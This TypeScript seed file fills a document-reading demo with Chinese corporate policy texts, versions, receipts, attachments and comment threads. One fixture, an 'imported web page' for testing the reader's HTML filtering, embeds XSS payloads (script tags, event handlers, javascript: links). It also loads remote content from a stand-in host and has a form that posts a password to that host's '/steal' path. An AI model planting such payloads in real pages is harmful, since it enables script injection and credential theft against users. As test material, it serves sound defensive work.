/*
 * Adds the documents of the reading demo and hangs receipts, attachments and comments on them.
 * Texts are constants at the top, and later versions are either derived from the first by
 * replacing or appending, or written out in full. The seed function adds its documents first,
 * because the helpers look up a document or version by key and number before they insert a row. It
 * also attaches rows to 'travel', 'leave' and 'business-review', which it does not add itself, so
 * those must exist before it runs. Everything is synchronous, which is why the office files come
 * ready-made from `b.spreadsheets`.
 */
import type { SeedBuilder, SeedModule } from './builder.ts'
import { longPolicyMarkdown } from './long-policy.ts'
import { revenueBarsPng, travelFlowChartPng } from './reading-files.ts'

/** The training paper that the sales compliance handbook is tied to; signing it needs a passed quiz. */
export const COMPLIANCE_PAPER_ID = 1

const XLSX = 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet'

const expenseSystemNotice = `# 关于启用新版报销系统的通知

各部门、全体员工：

为提升费用报销效率，公司将于下月 1 日起启用新版报销系统，现将有关事项通知如下。

## 一、启用安排

1. 新版系统启用后，旧系统停止受理新的报销单，已提交的单据继续在旧系统中审批完毕。
2. 登录方式不变，仍使用企业统一账号。
3. 手机端可直接拍照上传发票，系统自动识别发票信息。

## 二、注意事项

- 电子发票须上传原件文件，不再接受截图。
- 报销单提交后可在"我的单据"中查看审批进度。
- 如遇系统问题，请联系 IT 服务台（内线 8002）。

特此通知。

财务部
`

/**
 * The heading about the deadline is also the search text for building the second version, so the
 * two must be kept identical.
 */
const travelFaqV1 = `# 差旅报销常见问题

## 出差当天往返能报销伙食补贴吗？

可以，按半天标准发放，即每人 50 元。

## 住宿超过限额怎么办？

超出限额部分由个人承担；因会议统一安排入住的，凭会议通知实报实销。

## 网约车发票有什么要求？

须为电子发票，抬头为公司全称，并附行程单。

## 报销时限是多久？

出差结束后 15 个自然日内提交，超过 60 个自然日原则上不再受理。
`

/**
 * Puts the new question in front of the deadline question by replacing that heading with the new
 * section plus the heading itself. `replace` with a string changes only the first match, and
 * without a match it returns the text unchanged, so version 2 would then silently equal version 1.
 */
const travelFaqV2 = travelFaqV1.replace(
  '## 报销时限是多久？',
  '## 高铁改签费用能报销吗？\n\n因工作安排变化导致的改签费用可以报销，须在报销单中写明原因。\n\n## 报销时限是多久？',
)

const priceApprovalV1 = `# 大客户合同价格审批规范

## 一、适用范围

本规范适用于年度合同金额 100 万元以上的大客户合同报价与价格调整。

## 二、价格审批权限

| 折扣幅度 | 审批人 | 备注 |
| --- | --- | --- |
| 标准价 95 折以内 | 区域销售经理 | 系统自动校验 |
| 95 折至 85 折 | 销售总监 | 须附竞品报价 |
| 85 折以下 | 总经理 | 须附毛利测算表 |

## 三、保密要求

1. 合同价格属于敏感信息，不得向无关人员透露。
2. 报价单须加密后发送客户，密码另行告知。
`

/**
 * Inserts a new third chapter and renumbers the confidentiality chapter from 三 to 四 in the same
 * step. It depends on the exact heading in the first version, and the replacement repeats that
 * title.
 */
const priceApprovalV2 = priceApprovalV1.replace(
  '## 三、保密要求',
  '## 三、特价申请\n\n季度末冲量的特价须在季度最后 10 天前提交申请。\n\n## 四、保密要求',
)

const remoteWorkDraft = `# 远程办公管理办法（征求意见稿）

## 一、适用条件

1. 岗位工作内容可在线完成，且不涉及核心资料的现场处理。
2. 员工已通过信息安全年度考试。

## 二、申请与审批

员工每月可申请不超过 4 个工作日的远程办公，须提前 1 个工作日在人事系统提交，经直属上级审批。

## 三、工作要求

- 远程办公期间保持通讯畅通，按时参加线上会议。
- 使用公司配发的电脑，并连接公司 VPN。
`

const officeSuppliesV1 = `# 办公用品申领办法

## 一、申领方式

员工每月 5 日前在行政系统提交办公用品申领单，由部门行政助理汇总。

## 二、发放

行政部每月 10 日统一发放，领用人须签字确认。
`

/**
 * The first version ends with a line break and the template adds another, which gives the blank
 * line needed before the new heading. Edits to the first version carry over into this one.
 */
const officeSuppliesV2 = `${officeSuppliesV1}
## 三、电子化

自本版起，申领单改为线上审批，纸质申领单停止使用。
`

const springHoliday = `# 2026 年春节放假安排

根据国家有关规定，结合公司实际，2026 年春节放假安排如下：

1. 2 月 15 日至 2 月 23 日放假调休，共 9 天。
2. 2 月 14 日（星期六）、2 月 28 日（星期六）上班。

放假期间请各部门做好值班安排和安全检查。
`

const complianceV1 = `# 销售合规培训手册

## 一、商业贿赂的界定

向客户或其工作人员提供现金、购物卡、旅游等利益以换取交易机会的，属于商业贿赂。

## 二、礼品与招待

1. 赠送客户的礼品单价不得超过 200 元。
2. 业务招待须事前申请，人均标准按《费用报销管理办法》执行。
`

/**
 * Written out in full because it changes sentences inside existing chapters as well as adding two:
 * the gift limit goes from 200 to 300 with an entry in the register, and high commissions join the
 * list of bribes. The change summary of version 2 has to match these differences.
 */
const complianceV2 = `# 销售合规培训手册

## 一、商业贿赂的界定

向客户或其工作人员提供现金、购物卡、旅游、高额佣金等利益以换取交易机会的，属于商业贿赂。

## 二、礼品与招待

1. 赠送客户的礼品单价不得超过 300 元，且须在礼品台账中登记。
2. 业务招待须事前申请，人均标准按《费用报销管理办法》执行。

## 三、利益冲突申报

员工本人或近亲属在客户、供应商处任职或持股的，须在 5 个工作日内向审计监察部申报。

## 四、违规后果

| 情形 | 处理 |
| --- | --- |
| 首次轻微违规 | 书面警告并重新参加培训 |
| 收受或提供贿赂 | 解除劳动合同，涉嫌犯罪的移送司法机关 |
`

/** An imported web page: ordinary headings, text and a table, mixed with every kind of active content. */
const serviceScriptHtml = `<h1>门店服务话术（网页导入）</h1>
<p>本话术适用于门店一线服务人员，供接待客户时参考。话术内容为虚构演示文本。</p>
<script>alert('xss-script')</script>
<img src="x" onerror="alert('xss-onerror')" alt="破损图片">
<img src="http://203.0.113.5/x.png" alt="远程图片">
<h2>一、迎宾</h2>
<p onclick="alert('xss-onclick')">您好，欢迎光临米澜智造体验店，请问有什么可以帮您？</p>
<p><a href="javascript:alert('xss-link')">点击查看完整话术</a></p>
<iframe src="http://203.0.113.5/frame.html" width="300" height="200"></iframe>
<style>@import url('http://203.0.113.5/evil.css'); body { display: none }</style>
<h2>二、常见问题应答</h2>
<table>
  <thead><tr><th>客户问题</th><th>推荐应答</th></tr></thead>
  <tbody>
    <tr><td>能便宜一点吗？</td><td>目前已是活动价，我可以帮您看看是否有适用的会员权益。</td></tr>
    <tr><td>多久能送货？</td><td>一般 3 个工作日内送达，偏远地区 5 个工作日。</td></tr>
  </tbody>
</table>
<svg onload="alert('xss-svg')"><circle r="10"></circle></svg>
<form action="http://203.0.113.5/steal" method="post"><input name="password" placeholder="请输入密码"><button>提交</button></form>
<object data="http://203.0.113.5/x.swf"></object>
<embed src="http://203.0.113.5/x.swf">
<link rel="stylesheet" href="http://203.0.113.5/x.css">
<meta http-equiv="refresh" content="0;url=http://203.0.113.5/">
<div style="background-image: url('javascript:alert(1)')">请保持微笑，耐心倾听客户需求。</div>
<h2>三、送别</h2>
<p>感谢您的光临，祝您生活愉快！</p>
`

/** An exported web page of harmless structure: headings, lists, a table. */
const supplierPaymentHtml = `<h1>供应商付款操作手册</h1>
<p>本手册说明供应商付款的申请、审批与支付流程，付款数据属于敏感信息。</p>
<h2>一、付款申请</h2>
<ol>
  <li>采购订单、入库单和发票"三单匹配"后，方可发起付款申请。</li>
  <li>付款申请须注明供应商编码、付款金额和账期。</li>
</ol>
<h2>二、审批权限</h2>
<table>
  <thead><tr><th>单笔付款金额</th><th>审批人</th><th>到账时限</th></tr></thead>
  <tbody>
    <tr><td>10 万元以下</td><td>部门负责人、财务经理</td><td>3 个工作日</td></tr>
    <tr><td>10 万元至 50 万元</td><td>部门负责人、财务经理、财务总监</td><td>5 个工作日</td></tr>
    <tr><td>50 万元以上</td><td>财务总监、总经理</td><td>7 个工作日</td></tr>
  </tbody>
</table>
<h2>三、注意事项</h2>
<ul>
  <li>供应商银行账户变更须经采购部和财务部双人核实。</li>
  <li>禁止向个人账户支付货款。</li>
</ul>
`

/**
 * The ordinal comes from the caller and starts at 0 for each version. The size is taken from the
 * buffer itself, so the stored length cannot disagree with the stored bytes.
 */
function addAsset(
  b: SeedBuilder,
  versionId: number,
  ordinal: number,
  a: { name: string; kind: 'IMAGE' | 'ATTACHMENT'; contentType: string; bytes: Buffer },
) {
  // The values are bound by position, so their order has to follow the column list; note that the
  // ordinal comes after the bytes here, although it is an early parameter.
  b.run(
    `INSERT INTO assets (version_id, name, kind, content_type, size_bytes, bytes, ordinal, created_at)
     VALUES (?, ?, ?, ?, ?, ?, ?, ?)`,
    versionId,
    a.name,
    a.kind,
    a.contentType,
    a.bytes.length,
    a.bytes,
    ordinal,
    b.at(-20),
  )
}

/** A pending receipt with its to-do, as the receipt campaign of a version hands them out. */
function addReceipt(
  b: SeedBuilder,
  user: string,
  doc: string,
  versionNo: number,
  title: string,
  dueDays: number,
) {
  // The receipt goes in first because its id is needed for the to-do.
  const receiptId = b.run(
    "INSERT INTO receipts (user_id, version_id, state, due_at, created_at) VALUES (?, ?, 'PENDING', ?, ?)",
    b.user(user),
    b.version(doc, versionNo),
    b.at(dueDays, 18),
    b.at(-1),
  )
  // `business_id` carries the receipt id, which links the to-do to what must be signed. Both rows
  // use the same due and creation values, so a change to one calculation belongs in the other as
  // well.
  b.run(
    `INSERT INTO todos (user_id, type, title, due_at, business_id, document_id, version_id, created_at)
     VALUES (?, 'RECEIPT', ?, ?, ?, ?, ?, ?)`,
    b.user(user),
    title,
    b.at(dueDays, 18),
    receiptId,
    b.document(doc),
    b.version(doc, versionNo),
    b.at(-1),
  )
  return receiptId
}

/**
 * Inserts one comment and returns its id, which the caller passes as `parent` for a reply. A
 * parent therefore has to be inserted before its answers. Replies name the document and version
 * again, and these should be the parent's, since nothing here compares them.
 */
function addComment(
  b: SeedBuilder,
  c: {
    doc: string
    versionNo: number
    user: string
    body: string
    /**
     * The passage the comment refers to; without it the column is null and the comment concerns
     * the version as a whole.
     */
    quote?: string
    parent?: number
    /**
     * Applies to this row alone. Replies to a resolved comment stay OPEN unless they are given the
     * flag too.
     */
    resolved?: boolean
    days: number
  },
) {
  // The time of day is the same for every comment, so only `days` sets them apart. Two comments
  // with equal `days`, such as the question about same-day trips and its first answer, get the
  // same creation time and differ only by id.
  return b.run(
    `INSERT INTO comments (version_id, user_id, parent_id, body, quote, state, created_at) VALUES (?, ?, ?, ?, ?, ?, ?)`,
    b.version(c.doc, c.versionNo),
    b.user(c.user),
    c.parent ?? null,
    c.body,
    c.quote ?? null,
    c.resolved ? 'RESOLVED' : 'OPEN',
    b.at(c.days, 14, 20),
  )
}

/**
 * Documents for reading: every type and classification, versions in every lifecycle state, a short
 * receipt for signing in the browser tests, images and attachments, a discussion, an imported web
 * page full of active content that must never run, and a long compendium for the reading benchmark.
 */
export const seedReading: SeedModule = (b) => {
  // The short minimum reading time of 5 seconds keeps the signing of this notice quick; the
  // compendium below asks for 60.
  b.addDocument({
    key: 'expense-system-notice',
    space: 'finance',
    folder: 'finance-claims',
    title: '关于启用新版报销系统的通知',
    type: 'NOTICE',
    classification: 1,
    documentNo: 'MLZ-CW-TZ-2026-12',
    owner: 'expert',
    searchTerms: '报销系统 启用 发票',
    versions: [
      {
        versionNo: 1,
        state: 'EFFECTIVE',
        bodyMarkdown: expenseSystemNotice,
        effectiveAt: b.at(-2),
        minimumReadSeconds: 5,
      },
    ],
  })
  // Has to follow the document above, whose version 1 it looks up. The returned receipt id is not
  // needed here.
  addReceipt(b, 'employee', 'expense-system-notice', 1, '请签收《关于启用新版报销系统的通知》', 3)

  // Shows a version in effect beside its successor: version 1 has applied for 60 days, while
  // version 2 is SCHEDULED with a date 10 days ahead. The two states must agree with the signs of
  // these offsets.
  b.addDocument({
    key: 'travel-faq',
    space: 'finance',
    folder: 'finance-travel',
    title: '差旅报销常见问题',
    type: 'FAQ',
    classification: 0,
    documentNo: '',
    owner: 'expert',
    searchTerms: '出差 伙食补贴 改签',
    versions: [
      { versionNo: 1, state: 'EFFECTIVE', bodyMarkdown: travelFaqV1, effectiveAt: b.at(-60) },
      {
        versionNo: 2,
        state: 'SCHEDULED',
        bodyMarkdown: travelFaqV2,
        effectiveAt: b.at(10),
        changeSummary: '新增“高铁改签费用能报销吗？”一问。',
      },
    ],
  })

  // Version 1 is marked as an incomplete import and names the two parts that are lacking. Version
  // 2 is a DRAFT and so has no effective date.
  b.addDocument({
    key: 'price-approval',
    space: 'sales',
    title: '大客户合同价格审批规范',
    type: 'POLICY',
    classification: 2,
    documentNo: 'MLZ-XS-2026-002',
    owner: 'manager',
    searchTerms: '折扣 报价 特价',
    versions: [
      {
        versionNo: 1,
        state: 'EFFECTIVE',
        bodyMarkdown: priceApprovalV1,
        effectiveAt: b.at(-75),
        sourceQuality: { complete: false, missingParts: ['第 3 页扫描表格', '附件二 签字页'] },
      },
      {
        versionNo: 2,
        state: 'DRAFT',
        bodyMarkdown: priceApprovalV2,
        changeSummary: '新增第三章“特价申请”。',
      },
    ],
  })

  // The body is an HTML snapshot instead of Markdown. Its quality record says complete with an
  // empty list, the counterpart to the price approval document.
  b.addDocument({
    key: 'supplier-payment',
    space: 'finance',
    folder: 'finance-claims',
    title: '供应商付款操作手册',
    type: 'MANUAL',
    classification: 2,
    documentNo: 'MLZ-CW-SC-005',
    owner: 'expert',
    searchTerms: '付款 三单匹配',
    versions: [
      {
        versionNo: 1,
        state: 'EFFECTIVE',
        htmlSnapshot: supplierPaymentHtml,
        effectiveAt: b.at(-50),
        sourceQuality: { complete: true, missingParts: [] },
      },
    ],
  })

  // Its only version is a DRAFT, so this document has no text in force.
  b.addDocument({
    key: 'remote-work',
    space: 'hr',
    folder: 'hr-attendance',
    title: '远程办公管理办法（征求意见稿）',
    type: 'POLICY',
    classification: 1,
    documentNo: 'MLZ-RS-2026-D01',
    owner: 'manager',
    searchTerms: '居家办公 VPN',
    versions: [{ versionNo: 1, state: 'DRAFT', bodyMarkdown: remoteWorkDraft }],
  })

  // Neither version is in force: the first was ARCHIVED when the second replaced it, and the
  // second is now REPEALED. The offsets of -700 and -365 keep them in that order.
  b.addDocument({
    key: 'office-supplies',
    space: 'finance',
    title: '办公用品申领办法',
    type: 'POLICY',
    classification: 0,
    documentNo: 'MLZ-XZ-2023-004',
    owner: 'expert',
    searchTerms: '文具 领用',
    versions: [
      { versionNo: 1, state: 'ARCHIVED', bodyMarkdown: officeSuppliesV1, effectiveAt: b.at(-700) },
      {
        versionNo: 2,
        state: 'REPEALED',
        bodyMarkdown: officeSuppliesV2,
        effectiveAt: b.at(-365),
        changeSummary: '申领单改为线上审批。',
      },
    ],
  })

  // The period from -320 to -300 lies wholly in the past relative to the seed, as EXPIRED
  // requires. It moves with the day of seeding, while the dates in the text are fixed.
  b.addDocument({
    key: 'spring-holiday',
    space: 'hr',
    title: '2026 年春节放假安排',
    type: 'NOTICE',
    classification: 0,
    documentNo: 'MLZ-BGS-TZ-2026-01',
    owner: 'manager',
    searchTerms: '放假 调休',
    versions: [
      {
        versionNo: 1,
        state: 'EXPIRED',
        bodyMarkdown: springHoliday,
        effectiveAt: b.at(-320),
        expiresAt: b.at(-300),
      },
    ],
  })

  // Version 2 took effect only 7 days ago and carries a change summary, so a reader of the
  // archived version has real differences to compare.
  b.addDocument({
    key: 'compliance-training',
    space: 'sales',
    title: '销售合规培训手册',
    type: 'TRAINING',
    classification: 1,
    documentNo: 'MLZ-XS-PX-003',
    owner: 'manager',
    searchTerms: '商业贿赂 礼品 利益冲突',
    versions: [
      { versionNo: 1, state: 'ARCHIVED', bodyMarkdown: complianceV1, effectiveAt: b.at(-300) },
      {
        versionNo: 2,
        state: 'EFFECTIVE',
        bodyMarkdown: complianceV2,
        effectiveAt: b.at(-7),
        changeSummary: '礼品单价上限由 200 元调整为 300 元并须登记台账；新增利益冲突申报和违规后果。',
        minimumReadSeconds: 20,
      },
    ],
  })
  // Ties the quiz to version 2 alone, in a separate statement after the document exists, because
  // the version id is known only then. Version 1 keeps its value.
  b.run(
    'UPDATE document_versions SET training_paper_id = ? WHERE id = ?',
    COMPLIANCE_PAPER_ID,
    b.version('compliance-training', 2),
  )

  // The imported page is handed over exactly as written above, active content included, so the
  // reading side has something to filter.
  b.addDocument({
    key: 'service-script',
    space: 'sales',
    title: '门店服务话术（网页导入）',
    type: 'SCRIPT',
    classification: 1,
    documentNo: 'MLZ-KF-HS-001',
    owner: 'manager',
    searchTerms: '迎宾 应答 送别',
    versions: [{ versionNo: 1, state: 'EFFECTIVE', htmlSnapshot: serviceScriptHtml, effectiveAt: b.at(-15) }],
  })

  b.addDocument({
    key: 'policy-compendium',
    space: 'hr',
    title: '米澜智造综合管理制度汇编（2026 版）',
    type: 'POLICY',
    classification: 1,
    documentNo: 'MLZ-ZH-2026-000',
    owner: 'owner',
    searchTerms: '制度汇编 管理制度',
    versions: [
      {
        versionNo: 1,
        state: 'EFFECTIVE',
        bodyMarkdown: longPolicyMarkdown(),
        effectiveAt: b.at(-5),
        minimumReadSeconds: 60,
      },
    ],
  })

  // Version 2 is the one that receives the files. The ordinals 0, 1 and 2 put the flow chart
  // before the form and the workbook.
  const travel = b.version('travel', 2)
  addAsset(b, travel, 0, {
    name: '差旅审批流程图.png',
    kind: 'IMAGE',
    contentType: 'image/png',
    bytes: travelFlowChartPng(),
  })
  addAsset(b, travel, 1, {
    name: '差旅费报销单.pdf',
    kind: 'ATTACHMENT',
    contentType: 'application/pdf',
    bytes: b.spreadsheets.travelClaimForm,
  })
  addAsset(b, travel, 2, {
    name: '差旅住宿与补贴标准.xlsx',
    kind: 'ATTACHMENT',
    contentType: XLSX,
    bytes: b.spreadsheets.travelStandards,
  })
  // The numbering restarts at 0 because ordinals count within one version.
  const payment = b.version('supplier-payment', 1)
  addAsset(b, payment, 0, {
    name: '付款审批权限表.xlsx',
    kind: 'ATTACHMENT',
    contentType: XLSX,
    bytes: b.spreadsheets.paymentLimits,
  })
  // The picture and the workbook show the same four quarters, the bars in hundreds of the
  // workbook's unit.
  const review = b.version('business-review', 1)
  addAsset(b, review, 0, {
    name: '季度收入趋势.png',
    kind: 'IMAGE',
    contentType: 'image/png',
    bytes: revenueBarsPng(),
  })
  addAsset(b, review, 1, {
    name: '经营数据汇总.xlsx',
    kind: 'ATTACHMENT',
    contentType: XLSX,
    bytes: b.spreadsheets.businessFigures,
  })

  // The id is kept for the reply that follows. The quote is a whole Markdown table row with its
  // bars, and its amounts match the first lodging row of the attached workbook.
  const breakfast = addComment(b, {
    doc: 'travel',
    versionNo: 2,
    user: 'employee',
    body: '一类城市的住宿限额是否包含早餐？',
    quote: '| 一类城市（北京、上海、广州、深圳） | 500 | 650 | 800 |',
    days: -6,
  })
  addComment(b, {
    doc: 'travel',
    versionNo: 2,
    user: 'expert',
    parent: breakfast,
    body: '包含。协议酒店按含早协议价执行，早餐不另行补贴。',
    days: -5,
  })
  // Only this question is marked resolved. Both replies below hang directly on it, so the thread
  // is one level deep and the newcomer's thanks is not a child of the expert's answer.
  const sameDay = addComment(b, {
    doc: 'travel',
    versionNo: 2,
    user: 'newcomer',
    body: '当天往返的交通补贴也按半天发放吗？',
    quote: '当天往返的出差按半天标准发放。',
    resolved: true,
    days: -4,
  })
  addComment(b, {
    doc: 'travel',
    versionNo: 2,
    user: 'expert',
    parent: sameDay,
    body: '是的，伙食和交通补贴都按半天发放。',
    days: -4,
  })
  addComment(b, {
    doc: 'travel',
    versionNo: 2,
    user: 'newcomer',
    parent: sameDay,
    body: '明白了，谢谢！',
    days: -3,
  })
  // Has neither quote nor parent, so it opens a thread about the version in general and remains
  // unanswered.
  addComment(b, {
    doc: 'travel',
    versionNo: 2,
    user: 'manager',
    body: '建议补充网约车电子发票的抬头要求。',
    days: -2,
  })
  // Moves to another document; from here on the lookups use version 1.
  const annual = addComment(b, {
    doc: 'leave',
    versionNo: 1,
    user: 'employee',
    body: '年休假顺延到次年 3 月 31 日后还能再申请延期吗？',
    quote: '因工作需要未休完的，可顺延至次年 3 月 31 日。',
    days: -8,
  })
  addComment(b, {
    doc: 'leave',
    versionNo: 1,
    user: 'manager',
    parent: annual,
    body: '不能再延期，逾期未休的视为自动放弃。',
    days: -7,
  })
  // Concerns the notice added at the start of this function and is dated one day after it took
  // effect.
  addComment(b, {
    doc: 'expense-system-notice',
    versionNo: 1,
    user: 'newcomer',
    body: '旧系统里的草稿单据会迁移过来吗？',
    days: -1,
  })
}
